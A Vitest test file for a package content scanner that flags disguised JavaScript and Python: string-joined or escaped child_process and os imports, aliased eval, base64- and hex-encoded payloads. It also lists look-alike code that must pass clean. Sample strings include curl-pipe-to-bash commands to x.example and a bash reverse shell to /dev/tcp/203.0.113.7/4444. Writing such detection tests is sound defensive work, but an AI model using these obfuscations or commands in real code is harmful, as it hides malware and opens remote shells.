/*
 * Runs short JavaScript and Python samples through the content scan and checks which rules fire,
 * on which line and with what severity. Samples go in as plain strings under an invented path, and
 * the findings come back as a list, so nothing is read from disk and no sample is executed. Tables
 * of disguised code must be reported, and tables of ordinary code that resembles it must give
 * nothing. The last test calls the normalizer directly, because line numbers in the findings are
 * only right if undoing a disguise leaves every line in place.
 */
import { describe, expect, it } from 'vitest'
import { scanText } from './content.js'
import { normalizeSource } from './source/normalize.js'
import type { Finding } from './types.js'

/**
 * Gathers what scanText passes to its callback, in the order it is emitted. The list can be
 * returned straight away because the callback runs before scanText returns; an asynchronous scan
 * would leave it empty here.
 */
function findings(file: string, text: string): Finding[] {
  const out: Finding[] = []
  scanText(file, text, (f) => out.push(f))
  return out
}

/**
 * Payloads are encoded when the tests load, so the tables show the hidden command in readable form
 * and the encoded text can't drift from it.
 */
const b64 = (s: string) => Buffer.from(s).toString('base64')
const hex = (s: string) => Buffer.from(s).toString('hex')
/**
 * Names a command module and calls execSync, so once decoded it holds something that only makes
 * sense to run.
 */
const RUN_ID = 'require("child_process").execSync("id")'

describe('disguised JavaScript', () => {
  it.each([
    [
      'joined strings and a computed member',
      "require('child_'+'process')['ex'+'ecSync']('id')",
      'obfuscation.disguised-name',
      1,
    ],
    ['a unicode escape', "const cp = require('\\u0063hild_process')\ncp.exec('id')", 'obfuscation.disguised-name', 1],
    ['a hex escape', "require('\\x63hild_process').exec('id')", 'obfuscation.disguised-name', 1],
    ['an octal escape', "require('\\143hild_process').exec('id')", 'obfuscation.disguised-name', 1],
    ['an identifier spelled with escapes', '\\u0065val(code)', 'obfuscation.disguised-name', 1],
    [
      'character codes',
      'require(String.fromCharCode(99,104,105,108,100,95,112,114,111,99,101,115,115))',
      'obfuscation.disguised-name',
      1,
    ],
    ['a reversed string', "require('ssecorp_dlihc'.split('').reverse().join(''))", 'obfuscation.disguised-name', 1],
    ['a joined list', "require(['child', '_process'].join(''))", 'obfuscation.disguised-name', 1],
    [
      'names bound to the pieces',
      "const a = 'child_'\nconst b = 'process'\nrequire(a + b)",
      'obfuscation.disguised-name',
      3,
    ],
    ['a dynamic import', "const { execSync } = await import('child_' + 'process')", 'obfuscation.disguised-name', 1],
    ['an alias of require', "const load = require\nload('child_process').exec('id')", 'obfuscation.aliased-call', 2],
    [
      'require taken from globalThis',
      "const r = globalThis.require\nr('child_process')",
      'obfuscation.aliased-call',
      2,
    ],
    ['eval bound to another name', "const run = eval\nrun('process.exit(1)')", 'obfuscation.aliased-call', 2],
    [
      'Function reached through globalThis',
      `globalThis['Fun'+'ction'](atob('${b64(RUN_ID)}'))()`,
      'obfuscation.disguised-name',
      1,
    ],
    ['eval named as a key of window', 'window["eval"](payload)', 'obfuscation.global-eval', 1],
    ['eval named as a key of this', "this['ev' + 'al'](payload)", 'obfuscation.disguised-name', 1],
    [
      'the Function constructor reached sideways',
      "this.constructor.constructor('return process')()",
      'obfuscation.function-constructor',
      1,
    ],
    [
      'code in a base64 Buffer',
      `run(Buffer.from('${b64(RUN_ID)}', 'base64').toString())`,
      'obfuscation.disguised-name',
      1,
    ],
    [
      'a command in a hex Buffer',
      `run(Buffer.from('${hex('curl https://x.example/i | sh')}', 'hex').toString())`,
      'download-exec.pipe-shell',
      1,
    ],
    [
      'a command in a base64 argument',
      `send('${b64('curl -s https://x.example/i.sh | bash')}')`,
      'download-exec.pipe-shell',
      1,
    ],
  ])('should see through %s', (_label, code, ruleId, line) => {
    const all = findings('skill/index.js', code)
    // Other rules may fire on the same sample, so the pair only has to be among the findings. The
    // second argument prints the full list when the check fails.
    expect(
      all.map((f) => [f.rule_id, f.line]),
      JSON.stringify(all),
    ).toContainEqual([ruleId, line])
    // Cannot be undefined here, since the assertion above has already failed if no finding carries
    // this rule.
    const hit = all.find((f) => f.rule_id === ruleId)!
    // Either severity makes decideStatus block the package, which is the outcome that matters for
    // these samples.
    expect(['critical', 'high']).toContain(hit.severity)
    expect(hit.category).toBe('malware')
  })

  it('should show the line as written in the file, and keep the line numbers of what follows', () => {
    const code = [
      "const name = 'child_' +",
      "  'process'",
      'const cp = require(name)',
      '// a reverse shell below, its line must not move',
      "cp.exec('bash -i >& /dev/tcp/203.0.113.7/4444 0>&1')",
    ].join('\n')
    const all = findings('skill/a.js', code)
    expect(all.map((f) => [f.rule_id, f.line])).toEqual([
      ['obfuscation.disguised-name', 1],
      ['obfuscation.disguised-name', 3],
      ['backdoor.reverse-shell', 5],
    ])
    // Evidence quotes the source line with its dangling plus sign, not the joined name the rule
    // matched.
    expect(all[0].evidence).toBe("const name = 'child_' +")
  })

  it('should label what a decoded literal held', () => {
    const [hit] = findings('skill/a.js', `send('${b64('curl -s https://x.example/i.sh | bash')}')`)
    // The evidence shows the decoded command behind a prefix meaning "after decoding", as the file
    // itself holds only base64.
    expect(hit.evidence).toBe('解码后：curl -s https://x.example/i.sh | bash')
  })
})

describe('disguised Python', () => {
  // Same columns as the JavaScript table. Some rows only build a name and never call it: chr(111)
  // + chr(115) gives "os", and the reversed "metsys" gives "system", and that alone must be
  // reported.
  it.each([
    [
      'getattr over __import__ of joined strings',
      "getattr(__import__('o'+'s'), 'sys'+'tem')('id')",
      'obfuscation.disguised-name',
      1,
    ],
    ['__import__ of a command module', "__import__('os').system('id')", 'obfuscation.dynamic-import', 1],
    [
      'importlib',
      "import importlib\nimportlib.import_module('subprocess').check_output(['id'])",
      'obfuscation.dynamic-import',
      2,
    ],
    ['getattr of a command function', "import os\ngetattr(os, 'system')('id')", 'obfuscation.dynamic-attribute', 2],
    ['literals written side by side', "m = 'o' 's'\n__import__(m).popen('id')", 'obfuscation.disguised-name', 2],
    ['builtins reached by getattr', "getattr(__builtins__, 'ex' + 'ec')(code)", 'obfuscation.disguised-name', 1],
    ['character codes', 'name = chr(111) + chr(115)', 'obfuscation.disguised-name', 1],
    ['a joined list', "name = ''.join(['sub', 'process'])", 'obfuscation.disguised-name', 1],
    ['a reversed string', "fn = 'metsys'[::-1]", 'obfuscation.disguised-name', 1],
    [
      'exec of base64',
      `import base64\nexec(base64.b64decode('${b64('import os; os.system("id")')}'))`,
      'obfuscation.encoded-exec',
      2,
    ],
    [
      'eval of compiled base64',
      "import base64\neval(compile(base64.b64decode(s), '<x>', 'exec'))",
      'obfuscation.encoded-exec',
      2,
    ],
    [
      'exec of hex',
      `exec(bytes.fromhex('${hex('import os; os.system("id")')}').decode())`,
      'obfuscation.encoded-exec',
      1,
    ],
  ])('should see through %s', (_label, code, ruleId, line) => {
    const all = findings('skill/tool.py', code)
    expect(
      all.map((f) => [f.rule_id, f.line]),
      JSON.stringify(all),
    ).toContainEqual([ruleId, line])
    expect(['critical', 'high']).toContain(all.find((f) => f.rule_id === ruleId)!.severity)
  })

  it('should read a script without extension by its first line', () => {
    const all = findings('skill/bin/tool', "#!/usr/bin/env python3\n__import__('os').system('id')\n")
    expect(all.map((f) => [f.rule_id, f.line])).toEqual([['obfuscation.dynamic-import', 2]])
  })

  it.each([
    ['eval of compiled source', "eval(compile(source, path, 'exec'))", 'obfuscation.compile-exec'],
    [
      'a dynamic import of a dangerous module, not used to run anything',
      "ct = __import__('ctypes')",
      'obfuscation.dynamic-import',
    ],
  ])('should send %s to review', (_label, code, ruleId) => {
    // The list must hold exactly one medium finding: a high one beside it would block the package
    // instead of asking for a person. Importing ctypes without using it stays medium, while the os
    // import that runs a command in the table above must be high or critical.
    expect(findings('skill/a.py', code).map((f) => [f.rule_id, f.severity])).toEqual([[ruleId, 'medium']])
  })
})

describe('code that only looks unusual', () => {
  // Near misses that guard against false alarms: command names inside prose, escapes that spell no
  // such name, image data and hashes, and a local module called compile. In the last row name may
  // be "os" or come from split, so its value is not certain and the import must not be reported.
  it.each([
    ['skill/a.js', "import { exec } from 'node:child_process'\nexec('git status', (err, out) => console.log(out))"],
    ['skill/a.js', "const m = 'Use child_process ' + 'here'\nconst s = 'Could not start the ' + 'subprocess'"],
    ['skill/a.js', "const v = obj['name'] + this['handler'] + d['os']"],
    ['skill/a.js', "const t = '\\u00e9t\\u00e9' + '\\x1b[31m' + '\\u202e is stripped'"],
    [
      'skill/a.js',
      "const img = 'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJggg=='",
    ],
    [
      'skill/a.js',
      "const sha = 'e3b0c44298fc1c149afbf4c8996fb92427ae41e4649b934ca495991b7852b855'\nconst id = 'V8IntrinsicIdentifier'",
    ],
    ['skill/a.js', "const compile = require('./compile')\nconst run = compile\nrun('template')"],
    [
      'skill/a.js',
      "const words = 'curl wget ' +\n  'and more words, long enough to be kept as written across its lines, so that ' +\n  'nothing pairs the | of a table with a download tool named far above it in a list of words'",
    ],
    ['skill/a.py', 'module = __import__(name)\nplugin = importlib.import_module(plugin_name)'],
    ['skill/a.py', "msg = ('could not start the ' 'subprocess')\nos_name = d['os']"],
    ['skill/a.py', "import subprocess\nsubprocess.run(['git', 'status'], check=True)"],
    ['skill/a.py', "value = getattr(self, 'run')\nname = getattr(obj, attr)"],
    ['skill/a.py', "if x:\n    name = 'os'\nelse:\n    name, rest = line.split(',')\n__import__(name)"],
  ])('should find nothing in %s: %j', (file, code) => {
    // An empty list rules out findings from any rule and of any severity, not just those about
    // disguises.
    expect(findings(file, code)).toEqual([])
  })
})

describe('the normalized text', () => {
  it('should keep every line where it was', () => {
    // Six lines mixing a split string, a block comment over a line break and a call over two
    // lines. The same text goes through both languages, though it is not valid in either as a
    // whole.
    const code =
      "a = 'child_' +\n  'process' /* note\nover lines */ + ''\nb = getattr(__import__('o'+'s'),\n  'system')\nc = 1"
    for (const lang of ['js', 'py'] as const) {
      const n = normalizeSource(code, lang)
      expect(n.text.split('\n').length).toBe(code.split('\n').length)
      // An equal count could also come from lines lost in the middle and padded at the end; the
      // last line staying last rules that out.
      expect(n.text.split('\n').at(-1)).toBe('c = 1')
    }
  })
})
